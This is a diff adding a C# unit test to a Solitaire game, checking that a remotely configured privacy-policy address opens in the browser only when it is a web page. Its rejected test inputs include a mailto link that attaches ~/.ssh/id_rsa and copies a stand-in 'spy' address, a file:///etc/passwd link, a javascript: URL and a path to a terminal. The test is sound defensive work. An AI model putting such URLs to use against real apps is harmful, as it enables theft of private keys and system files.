@@ -1,6 +1,7 @@
 using Solitaire.Ads.House;
 using Solitaire.Platform;
 using Solitaire.Services.Sharing;
+using Solitaire.Shell;
 
 namespace Solitaire.Tests.Services;
 
@@ -115,6 +116,26 @@ public sealed class SharingTests
         Assert.Equal(isInRegion, game.Sees("Privacy Choices"));
         if (isInRegion)
             game.Tap("Privacy Choices").Find<AdConsentDialog>();
+    }
+
+    [Theory]
+    [InlineData("https://example.org/privacy", true)]
+    [InlineData("http://example.org/privacy", true)]
+    [InlineData("mailto:someone@example.com?attach=~/.ssh/id_rsa&cc=spy@example.com", false)]
+    [InlineData("file:///etc/passwd", false)]
+    [InlineData("javascript:alert(1)", false)]
+    [InlineData("/usr/bin/xterm", false)]
+    public void A_configured_privacy_address_opens_in_the_browser_only_if_it_is_a_web_page(string address, bool isWeb)
+    {
+        List<string> opened = [];
+        var profile = Profile.New.Opening(opened).WithRemote("gameConfig", new { PrivacyPolicyURL = address });
+        using var game = GameDriver.Launch(profile);
+
+        game.OpenFromMenu("Settings").Tap("Privacy Policy").Wait(0.5f);
+
+        Assert.Equal(isWeb ? [address] : [], opened);
+        Assert.Equal(!isWeb, game.Sees<LegalDialog>());
+        Assert.Equal(isWeb ? 0 : 1, game.Logged.Count(entry => entry.Message.Contains(address)));
     }
 
     /// <summary>The addressees and the header fields that a mail program takes from a link, at its most trusting.</summary>
